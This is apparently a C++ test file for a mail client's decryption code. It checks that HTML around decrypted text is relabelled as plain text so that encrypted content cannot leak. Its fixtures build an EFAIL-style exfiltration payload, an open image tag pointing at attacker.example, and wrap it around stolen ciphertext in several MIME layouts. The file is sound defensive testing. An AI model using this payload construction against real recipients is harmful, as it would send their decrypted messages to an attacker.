// Decrypted text kept out of markup someone else shaped: markup leaves of
// a decrypted message are relabelled text/plain (never deleted, bytes
// unchanged) when they mix decrypted with other bytes, or sit beside
// decrypted text without being decrypted themselves.
#include "mail/decrypt/decrypt_fixture.h"

#include "harness/gpg_keyring.h"
#include "mail/annotate/part_annotation.h"
#include "mail/decrypt/decrypted_isolation.h"
#include "mail/mail_options.h"
#include "mail/naive_reader_oracle.h"
#include "mail/walk/part_predicates.h"

#include <algorithm>
#include <cctype>
#include <utility>
#include <vector>

namespace qeltest {
namespace {

constexpr char kSecret[] = "Quetzalcoatl sends regards.";
constexpr char kOpen[] = "<img src='http://attacker.example/?";
constexpr char kClose[] = "'>";

struct Leaf {
    std::string type;  // "text/html", lower case
    std::string body;  // transfer-decoded
    bool operator==(const Leaf&) const = default;
};

std::ostream& operator<<(std::ostream& out, const Leaf& leaf)
{
    return out << leaf.type << " [" << leaf.body << "]";
}

std::string Lower(std::string text)
{
    std::transform(text.begin(), text.end(), text.begin(), [](unsigned char c) { return std::tolower(c); });
    return text;
}

// Every leaf in document order, entering embedded messages.
void CollectLeaves(QELMailPart* part, std::vector<Leaf>& leaves)
{
    if (part == nullptr)
        return;
    if (QELMailIsPartMultipart(part)) {
        for (u32 i = 0; i < QELMailGetPartMultipartCount(part); ++i)
            CollectLeaves(QELMailPeekPartMultipartSubPart(part, i), leaves);
    } else if (QELMailIsPartRFC822Message(part)) {
        CollectLeaves(QELMailPeekMessageTopPart(QELMailPeekEmbeddedMessagePartMessage(part)), leaves);
    } else {
        const u8* data = nullptr;
        u32 length = 0;
        EXPECT_EQ(QELMailPeekPartData(part, 1, &data, &length), 0);
        leaves.push_back({Lower(std::string(QELMailPeekPartType(part)) + "/" + QELMailPeekPartSubtype(part)),
                          std::string(reinterpret_cast<const char*>(data), length)});
    }
}

std::string Entity(const std::string& headers, const std::string& body)
{
    return headers + "\r\n" + body;
}

std::string Mixed(const std::vector<std::string>& entities, const std::string& boundary = "xx")
{
    std::string text = "Content-Type: multipart/mixed; boundary=\"" + boundary + "\"\r\n\r\n";
    for (const std::string& entity : entities)
        text += "--" + boundary + "\r\n" + entity + "\r\n";
    return text + "--" + boundary + "--\r\n";
}

std::string Message(const std::string& topEntity)
{
    return "From: alice@example.com\r\nSubject: isolation\r\nMIME-Version: 1.0\r\n" + topEntity;
}

const std::string kHtml = "Content-Type: text/html; charset=us-ascii\r\n";
const std::string kHtmlAttachment =
    "Content-Type: text/html; charset=us-ascii; name=\"a.html\"\r\nContent-Disposition: attachment; "
    "filename=\"a.html\"\r\n";
const std::string kPlain = "Content-Type: text/plain; charset=us-ascii\r\n";
const std::string kSavedHtml = kPlain + "X-Content-QEL-Tesserand-Saved-Content-Type: text/html; charset=us-ascii\r\n";

class DecryptedIsolation : public DecryptTest {
protected:
    std::vector<Leaf> LeavesOf(QELMailMessage* message)
    {
        std::vector<Leaf> leaves;
        CollectLeaves(QELMailPeekMessageTopPart(message), leaves);
        return leaves;
    }
};

// What an attacker holding the recipient's old ciphertext sends: every
// piece survives with its bytes, but no markup spans the decrypted text.
TEST_F(DecryptedIsolation, AttacksOnOldCiphertextLoseTheirMarkup)
{
    const std::string secret = EncryptTo(kSecret, {alice_});
    const std::string wrapped = EncryptTo(std::string(kOpen) + "\r\n" + secret + "\r\n" + kClose, {alice_});
    const std::string embeddedOpen = "Content-Type: message/rfc822\r\n\r\nFrom: x@example.com\r\n"
                                     "MIME-Version: 1.0\r\n" + Entity(kHtml, kOpen);
    struct Case {
        const char* name;
        std::string message;
        std::vector<Leaf> expected;
    } cases[] = {
        {"parts", Message(Mixed({Entity(kHtml, kOpen), Entity(kPlain, secret), Entity(kHtml, kClose)})),
         {{"text/plain", kOpen}, {"text/plain", kSecret}, {"text/plain", kClose}}},
        {"attachments",
         Message(Mixed({Entity(kHtmlAttachment, kOpen), Entity(kPlain, secret), Entity(kHtmlAttachment, kClose)})),
         {{"text/plain", kOpen}, {"text/plain", kSecret}, {"text/plain", kClose}}},
        {"embedded", Message(Mixed({embeddedOpen, Entity(kPlain, secret), Entity(kHtml, kClose)})),
         {{"text/plain", kOpen}, {"text/plain", kSecret}, {"text/plain", kClose}}},
        {"one part", Message(Entity(kSavedHtml, std::string(kOpen) + "\r\n" + secret + "\r\n" + kClose)),
         {{"text/plain", std::string(kOpen) + "\r\n" + kSecret + "\r\n" + kClose}}},
        {"nested", Message(Entity(kSavedHtml, wrapped)),
         {{"text/plain", std::string(kOpen) + "\r\n" + kSecret + "\r\n" + kClose}}},
        // Every section decrypted, but not all by the same author.
        {"halves encrypted too",
         Message(Entity(kSavedHtml, EncryptTo(kOpen, {alice_}) + secret + EncryptTo(kClose, {alice_}))),
         {{"text/plain", std::string(kOpen) + kSecret + kClose}}},
    };
    for (const Case& c : cases) {
        const DecryptOutcome outcome = Decrypt(c.message);
        ASSERT_EQ(outcome.error, 0) << c.name;
        ASSERT_TRUE(outcome.result.encrypted) << c.name;
        // Written and read again, as a reader gets it.
        const MailMessagePtr reread = Build(outcome.written);
        std::vector<Leaf> leaves = LeavesOf(reread.get());
        // The decode's line ends around the sections are its own business.
        for (Leaf& leaf : leaves) {
            std::string trimmed;
            for (char ch : leaf.body) {
                if (ch != '\r' && ch != '\n')
                    trimmed += ch;
            }
            leaf.body = trimmed;
        }
        std::vector<Leaf> expected = c.expected;
        for (Leaf& leaf : expected)
            leaf.body.erase(std::remove_if(leaf.body.begin(), leaf.body.end(),
                                           [](char ch) { return ch == '\r' || ch == '\n'; }),
                            leaf.body.end());
        EXPECT_EQ(leaves, expected) << c.name << "\n" << outcome.written;
    }
}

// Relabelling keeps the charset and the file name, the other headers and
// the body bytes as they were.
TEST_F(DecryptedIsolation, RelabelledAttachmentKeepsItsNameAndBytes)
{
    const std::string latin = "Content-Type: text/html; charset=iso-8859-1; name=\"f.html\"\r\n"
                              "Content-Disposition: attachment; filename=\"f.html\"\r\n"
                              "Content-Transfer-Encoding: base64\r\nX-Keep: yes\r\n";
    const DecryptOutcome outcome =
        Decrypt(Message(Mixed({Entity(kPlain, EncryptTo(kSecret, {alice_})), Entity(latin, "PGI+R3L8/DwvYj4=")})));
    ASSERT_EQ(outcome.error, 0);
    QELMailPart* html = QELMailPeekPartMultipartSubPart(QELMailPeekMessageTopPart(outcome.message.get()), 1);
    EXPECT_TRUE(QELMailIsPartTextPlain(html, nullptr));
    EXPECT_STREQ(QELMailPeekPartCharset(html), "iso-8859-1");
    EXPECT_STREQ(QELMailPeekPartFilenameUTF8(html), "f.html");
    EXPECT_TRUE(QELMailGetPartIsAttachmentFlag(html));
    const std::string written = WrittenPart(html);
    EXPECT_NE(written.find("X-Keep: yes\r\n"), std::string::npos) << written;
    EXPECT_NE(written.find("\r\n\r\nPGI+R3L8/DwvYj4="), std::string::npos) << written;
}

// The copy of the message as received is attached after the isolation: it
// holds ciphertext, and its markup stays byte for byte.
TEST_F(DecryptedIsolation, PreservedOriginalComesLastUntouched)
{
    struct Preserve {
        Preserve() { gQELMailPreserveEncoded.store(1); }
        ~Preserve() { gQELMailPreserveEncoded.store(0); }
    } preserve;
    const std::string original =
        Message(Mixed({Entity(kHtml, kOpen), Entity(kPlain, EncryptTo(kSecret, {alice_})), Entity(kHtml, kClose)}));
    const DecryptOutcome outcome = Decrypt(original);
    ASSERT_EQ(outcome.error, 0);
    QELMailPart* top = QELMailPeekMessageTopPart(outcome.message.get());
    ASSERT_EQ(QELMailGetPartMultipartCount(top), 4u);
    EXPECT_NE(WrittenPart(QELMailPeekPartMultipartSubPart(top, 3)).find(original), std::string::npos);
    std::vector<std::string> types;
    for (const Leaf& leaf : LeavesOf(outcome.message.get()))
        types.push_back(leaf.type);
    EXPECT_EQ(types, (std::vector<std::string>{"text/plain", "text/plain", "text/plain", "text/html", "text/plain",
                                               "text/html"}));
}

// Mail that is protected as its format means keeps its HTML; the price of
// the rule is unencrypted markup beside decrypted text.
TEST_F(DecryptedIsolation, LegitimateMailKeepsItsHtml)
{
    const std::string page = "<p>Hello <b>there</b></p>";
    struct Case {
        const char* name;
        std::string message;
        std::vector<std::string> types;
    } cases[] = {
        {"nothing decrypted",
         Message(Mixed({Entity(kHtml, "<p>a</p>"), Entity(kPlain, ClearSigned("Signed.\r\n")), Entity(kHtml, "<p>b</p>")})),
         {"text/html", "text/plain", "text/html"}},
        {"one armored HTML block", Message(Entity(kSavedHtml, EncryptTo(page, {alice_}))), {"text/html"}},
        {"blank runs around the block",
         Message(Entity(kSavedHtml, "\r\n \t\r\n" + EncryptTo(page, {alice_}) + "\r\n\r\n")), {"text/html"}},
        {"list footer (the price)",
         Message(Mixed({Entity(kPlain, EncryptTo(kSecret, {alice_})), Entity(kHtml, "<p>unsubscribe</p>")})),
         {"text/plain", "text/plain"}},
    };
    for (const Case& c : cases) {
        const DecryptOutcome outcome = Decrypt(c.message);
        ASSERT_EQ(outcome.error, 0) << c.name;
        std::vector<std::string> types;
        for (const Leaf& leaf : LeavesOf(outcome.message.get()))
            types.push_back(leaf.type);
        EXPECT_EQ(types, c.types) << c.name << "\n" << outcome.written;
    }
}

// The rule across parts, on trees whose results are set by hand: what
// counts as decrypted, what counts as markup, and how far the walk goes.
class DecryptedIsolationRules : public MailTreeTest {
protected:
    using Path = std::vector<u32>;  // child indices; an embedded message's top part is index 0

    static QELMailPart* At(QELMailMessage* message, const Path& path)
    {
        QELMailPart* part = QELMailPeekMessageTopPart(message);
        for (u32 index : path) {
            part = QELMailIsPartRFC822Message(part)
                       ? QELMailPeekMessageTopPart(QELMailPeekEmbeddedMessagePartMessage(part))
                       : QELMailPeekPartMultipartSubPart(part, index);
        }
        return part;
    }

    void Encrypt(QELMailMessage* message, const Path& path, u32 format)
    {
        QELMailAnnotationPtr annotation(QELMailNewAnnotation());
        annotation->encrypted = 1;
        QELMailSetAnnotationEncodingFormat(annotation.get(), format);
        ASSERT_EQ(QELMailSetPartAnnotation(context_, At(message, path), annotation.get()), 0);
    }

    std::vector<std::string> IsolatedTypes(const std::string& text, const std::vector<std::pair<Path, u32>>& encrypted)
    {
        const MailMessagePtr message = Build(text);
        for (const auto& [path, format] : encrypted)
            Encrypt(message.get(), path, format);
        QELMailDecryptAndVerifyResult result{};
        QELMailDecryptAndVerifyContext context{};
        context.sdkContext = context_;
        context.result = &result;
        EXPECT_EQ(sIsolateDecryptedContent(&context, message.get()), 0);
        std::vector<Leaf> leaves;
        CollectLeaves(QELMailPeekMessageTopPart(message.get()), leaves);
        std::vector<std::string> types;
        for (const Leaf& leaf : leaves)
            types.push_back(leaf.type);
        return types;
    }
};

TEST_F(DecryptedIsolationRules, MarkupBesideDecryptedText)
{
    const std::string text = Entity(kPlain, "decrypted words");
    const std::string html = Entity(kHtml, "<p>x</p>");
    const std::string embedded = "Content-Type: message/rfc822\r\n\r\nFrom: y@example.com\r\nMIME-Version: 1.0\r\n";
    std::string deep = html;
    for (int i = 0; i < 40; ++i)
        deep = Mixed({deep}, "d" + std::to_string(i));
    struct Case {
        const char* name;
        std::string message;
        std::vector<std::pair<Path, u32>> encrypted;
        std::vector<std::string> types;
    } cases[] = {
        {"S/MIME HTML body", Message(Mixed({html, text})), {{{0}, 'S'}}, {"text/html", "text/plain"}},
        {"encrypted binary beside HTML",
         Message(Mixed({html, Entity("Content-Type: application/pdf\r\n", "%PDF")})), {{{1}, 'L'}},
         {"text/html", "application/pdf"}},
        {"svg, xhtml, upper case",
         Message(Mixed({text, Entity("Content-Type: image/svg+xml\r\n", "<svg/>"),
                        Entity("Content-Type: application/xhtml+xml\r\n", "<p/>"),
                        Entity("Content-Type: TEXT/HTML\r\n", "<p/>")})),
         {{{0}, 'L'}}, {"text/plain", "text/plain", "text/plain", "text/plain"}},
        {"blank markup stays", Message(Mixed({text, Entity(kHtml, " \r\n\t\r\n")})), {{{0}, 'L'}},
         {"text/plain", "text/html"}},
        {"inside multipart/signed",
         Message(Mixed({text, Mixed({html, Entity("Content-Type: application/pgp-signature\r\n", "sig")}, "s")})),
         {{{0}, 'L'}}, {"text/plain", "text/plain", "application/pgp-signature"}},
        {"result of an enclosing multipart",
         Message(Mixed({Mixed({text, html}, "in"), html})), {{{0}, 'M'}}, {"text/plain", "text/html", "text/plain"}},
        {"decrypted embedded message keeps its HTML",
         Message(Mixed({text, embedded + html})), {{{1}, 'E'}}, {"text/plain", "text/html"}},
        {"embedded message's top part is walked",
         Message(Mixed({text, embedded + html})), {{{0}, 'L'}}, {"text/plain", "text/plain"}},
        {"deeper than the iterators go", Message(Mixed({text, deep})), {{{0}, 'L'}}, {"text/plain", "text/plain"}},
        {"no decrypted text leaf", Message(Mixed({html, text})), {}, {"text/html", "text/plain"}},
    };
    for (const Case& c : cases)
        EXPECT_EQ(IsolatedTypes(c.message, c.encrypted), c.types) << c.name;
}

// The same attacks with ciphertext that GnuPG made, read by the naive
// reader: the secret's words never land inside a tag.
class DecryptedIsolationInterop : public DecryptedIsolation {
protected:
    void SetUp() override
    {
        DecryptedIsolation::SetUp();
        QEL_REQUIRE_PROGRAMS("gpg", "gpgconf", kPython);
        ASSERT_TRUE(gpg_.Usable());
        std::string output;
        ASSERT_EQ(gpg_.Run("--import", ReadOpenPGPFixture("alice.pub.asc"), output), 0);
    }

    std::string GpgEncrypt(const std::string& text)
    {
        std::string output;
        EXPECT_EQ(gpg_.Run("--trust-model always --armor --encrypt -r 9115AC285D1F986FBC38968D5BCE315010F646BA", text, output), 0);
        return output;
    }

    GpgKeyring gpg_;
};

TEST_F(DecryptedIsolationInterop, NaiveReaderNeverSeesTheSecretInATag)
{
    const std::string secret = GpgEncrypt(kSecret);
    const std::string wrapped = GpgEncrypt(std::string(kOpen) + "\r\n" + secret + "\r\n" + kClose);
    const std::string embeddedOpen = "Content-Type: message/rfc822\r\n\r\nFrom: x@example.com\r\n"
                                     "MIME-Version: 1.0\r\n" + Entity(kHtml, kOpen);
    const std::string parts = Message(Mixed({Entity(kHtml, kOpen), Entity(kPlain, secret), Entity(kHtml, kClose)}));
    // What a decrypter without the rules would hand over: the oracle sees it.
    std::string naive = parts;
    naive.replace(naive.find(secret), secret.size(), kSecret);
    std::string report;
    EXPECT_EQ(RunNaiveReaderOracle(naive, "Quetzalcoatl", report), 1) << report;

    const std::pair<const char*, std::string> cases[] = {
        {"parts", parts},
        {"attachments",
         Message(Mixed({Entity(kHtmlAttachment, kOpen), Entity(kPlain, secret), Entity(kHtmlAttachment, kClose)}))},
        {"embedded", Message(Mixed({embeddedOpen, Entity(kPlain, secret), Entity(kHtml, kClose)}))},
        {"one part", Message(Entity(kSavedHtml, std::string(kOpen) + "\r\n" + secret + "\r\n" + kClose))},
        {"nested", Message(Entity(kSavedHtml, wrapped))},
        {"halves encrypted too", Message(Entity(kSavedHtml, GpgEncrypt(kOpen) + secret + GpgEncrypt(kClose)))},
    };
    for (const auto& [name, text] : cases) {
        const DecryptOutcome outcome = Decrypt(text);
        ASSERT_EQ(outcome.error, 0) << name;
        ASSERT_NE(outcome.written.find(kSecret), std::string::npos) << name;
        EXPECT_EQ(RunNaiveReaderOracle(outcome.written, "Quetzalcoatl", report), 0) << name << ": " << report;
        // Nothing lost: every piece of the attack is still there, as plain text.
        const MailMessagePtr reread = Build(outcome.written);
        std::string all;
        for (const Leaf& leaf : LeavesOf(reread.get())) {
            EXPECT_EQ(leaf.type, "text/plain") << name;
            all += leaf.body;
        }
        EXPECT_NE(all.find(kOpen), std::string::npos) << name;
        EXPECT_NE(all.find(kClose), std::string::npos) << name;
    }
}

} // namespace
} // namespace qeltest
